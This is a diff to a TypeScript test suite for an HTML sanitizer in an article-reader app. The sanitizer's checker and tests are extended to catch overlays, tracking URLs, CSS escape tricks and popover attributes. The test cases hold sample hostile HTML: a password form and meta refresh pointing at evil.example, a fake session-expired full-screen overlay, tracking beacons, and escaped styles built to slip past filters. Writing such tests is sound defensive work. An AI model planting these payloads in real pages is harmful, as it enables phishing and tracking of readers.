@@ -8,14 +8,28 @@ function parsed(html: string): HTMLElement {
   return holder;
 }
 
-/** Everything in the fragment that could run code or load a page into the app. */
+/** An inline style that reaches outside the body: over the reader's bars, or out to the network. */
+const REACHES_OUT = /position\s*:\s*(fixed|sticky)|z-index|margin[\w-]*\s*:[^;]*-\d|url\s*\(|image-set\s*\(/i;
+const OPENS_OVER = ['popover', 'popovertarget', 'popovertargetaction', 'command', 'commandfor', 'ping'];
+
+/** Comments gone and escapes decoded ("fi\\78 ed" is "fixed"). */
+const asStyleEngineReads = (css: string) =>
+  css
+    .replace(/\/\*[\s\S]*?\*\//g, '')
+    .replace(/\\([0-9a-f]{1,6})\s?/gi, (_, hex: string) => String.fromCodePoint(Number.parseInt(hex, 16)))
+    .replace(/\\(.)/g, '$1');
+
+/** Everything in the fragment that could run code, load a page into the app or cover it. */
 function dangers(root: HTMLElement): string[] {
   const found: string[] = [];
   for (const el of root.querySelectorAll('*')) {
     const tag = el.tagName.toLowerCase();
-    if (['script', 'style', 'form', 'object', 'embed', 'base', 'meta'].includes(tag)) found.push(tag);
+    if (['script', 'style', 'form', 'object', 'embed', 'base', 'meta', 'link'].includes(tag)) found.push(tag);
     for (const { name, value } of el.attributes) {
       if (name.startsWith('on')) found.push(`${tag}[${name}]`);
+      if (OPENS_OVER.includes(name)) found.push(`${tag}[${name}]`);
+      if (name === 'style' && REACHES_OUT.test(asStyleEngineReads(value)))
+        found.push(`${tag}[style=${value}]`);
       if (name === 'srcdoc') found.push(`${tag}[srcdoc]`);
       if (/^\s*(javascript|vbscript|data):/i.test(value) && name !== 'src')
         found.push(`${tag}[${name}=${value}]`);
@@ -50,8 +64,73 @@ describe('sanitizeArticleHtml', () => {
     ['form', '<form action="https://evil.example"><input name="password"></form>'],
     ['body handler', '<body onload="window.hacked=1"><p>a</p></body>'],
     ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
+    ['base address', '<base href="https://evil.example/"><a href="x">a</a>'],
+    [
+      'full-screen overlay',
+      '<p style="position:fixed;inset:0;z-index:2147483647;background:#fff">Sesi Anda berakhir…</p>',
+    ],
+    ['sticky banner', '<div style="position: -webkit-sticky; position: sticky; top: 0">Promo</div>'],
+    ['overlay with escapes', '<p style="position: fi\\78 ed; z\\-index: 9">a</p>'],
+    ['overlay behind a comment', '<p style="position:/* */fixed;top:0">a</p>'],
+    ['negative margin', '<div style="margin-top: -120px; margin: 0 -.5em">naik</div>'],
+    ['tracking background', '<p style="background: #fff url(https://t.example/b.gif?u=1)">a</p>'],
+    [
+      'tracking image set',
+      '<p style="background-image: -webkit-image-set(\'https://t.example/b.gif\' 1x)">a</p>',
+    ],
+    ['tracking url behind an escape', '<p style="background: u\\72l(https://t.example/b.gif)">a</p>'],
+    [
+      'tracking url in a custom property',
+      '<p style="--x: url(https://t.example/b.gif); background: var(--x)">a</p>',
+    ],
+    [
+      'popover over the app',
+      '<button popovertarget="p">buka</button><div id="p" popover>Sesi berakhir</div>',
+    ],
+    [
+      'dialog opened by command',
+      '<button commandfor="d" command="show-modal">buka</button><dialog id="d">x</dialog>',
+    ],
+    [
+      'image map to javascript',
+      '<img src="a.jpg" usemap="#m"><map name="m"><area href="javascript:window.hacked=1"></map>',
+    ],
+    ['link with ping', '<a href="https://lumira.example/x" ping="https://t.example/p">a</a>'],
   ])('%s is made harmless', (_name, html) => {
     expect(dangers(parsed(html))).toEqual([]);
+  });
+
+  it.each([
+    ['YouTube', 'https://www.youtube.com/embed/abc', true],
+    ['YouTube without cookies', 'https://www.youtube-nocookie.com/embed/abc', true],
+    ['YouTube on phones', 'https://m.youtube.com/embed/abc', true],
+    ['Vimeo player', 'https://player.vimeo.com/video/1', true],
+    ['another site', 'https://maps.example/embed', false],
+    ['a host that only ends like YouTube', 'https://evilyoutube.com/embed/abc', false],
+    ['a host that only starts like YouTube', 'https://youtube.com.evil.example/embed/abc', false],
+  ])('a frame of %s keeps its own origin only for a video host', (_name, src, video) => {
+    const frame = parsed(`<iframe src="${src}"></iframe>`).querySelector('iframe');
+    expect(frame?.getAttribute('src')).toBe(src);
+    expect(frame?.getAttribute('sandbox')).toBe(
+      video ? 'allow-scripts allow-same-origin allow-presentation allow-popups' : 'allow-scripts',
+    );
+  });
+
+  it('keeps the harmless part of a style it trims, as written', () => {
+    const root = parsed(
+      [
+        '<p style="position:fixed;inset:0;z-index:2147483647;background:#fff">a</p>',
+        '<div style="width: 640px; margin: 0 auto; background: url(https://t.example/b.gif)">b</div>',
+        '<span style="font-family: Islamic Phrases; position: relative">c</span>',
+        '<p style="z-index: 3">d</p>',
+      ].join(''),
+    );
+    expect([...root.children].map((el) => el.getAttribute('style'))).toEqual([
+      'inset:0;background:#fff',
+      'width: 640px; margin: 0 auto',
+      'font-family: Islamic Phrases; position: relative',
+      null,
+    ]);
   });
 
   it('keeps everything the style rules and handlers read', () => {
